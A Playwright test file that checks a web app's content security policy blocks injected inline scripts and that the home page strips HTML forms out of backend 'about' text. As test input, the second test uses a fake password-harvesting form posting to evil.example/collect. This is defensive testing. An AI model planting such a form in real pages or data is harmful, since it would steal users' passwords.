/*
 * Checks in the browser that the page's content policy refuses an inline script added at run time,
 * and that form elements in the backend's about text do not reach the home page.
 */
import { CSP_REFUSAL_EXPECTED, expect, test } from './fixtures';

test.describe('content security policy', () => {
  test('the build carries a policy that refuses an injected inline script', async ({ page }) => {
    test.info().annotations.push({ type: CSP_REFUSAL_EXPECTED });
    await page.goto('/');
    await expect(page.locator('app-home .store-card').first()).toBeVisible();
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain("form-action 'none'");

    const outcome = await page.evaluate(
      () =>
        new Promise<{ ran: boolean; refused: string }>((resolve) => {
          // The listener has to be in place before the script is added, or the event would be
          // missed. The promise resolves on a refusal only, so a script that did run would end in
          // the test's time limit.
          document.addEventListener(
            'securitypolicyviolation',
            (event) =>
              resolve({
                ran: !!(window as { __injected?: boolean }).__injected,
                refused: event.violatedDirective,
              }),
            { once: true },
          );
          const script = document.createElement('script');
          script.textContent = 'window.__injected = true;';
          document.head.append(script);
        }),
    );
    // Browsers may name the narrower script-src-elem here, so only the start of the directive is
    // compared.
    expect(outcome).toEqual({ ran: false, refused: expect.stringMatching(/^script-src/) });
  });

  test('backend HTML cannot put a form on the home page', async ({ page, backend }) => {
    // The usual record is fetched first and only its info text is replaced, so the rest of the
    // card has its normal data.
    const about = (await (await page.request.get('/api/about/demo-pharmacy-key')).json()) as {
      about: Record<string, unknown>;
    };
    await backend.script({
      path: '/about/',
      body: {
        about: {
          ...about.about,
          info:
            '<p>Welcome</p><form action="https://evil.example/collect">' +
            '<input type="password" name="pw"><button>Confirm</button></form>',
        },
      },
    });
    await page.goto('/');
    const card = page.locator('app-home .about-card');
    // The text has to show first, because a count of 0 would also hold while the card is still
    // empty.
    await expect(card).toContainText('Welcome');
    await expect(
      card.locator('.card-markup form, .card-markup input, .card-markup button'),
    ).toHaveCount(0);
  });
});
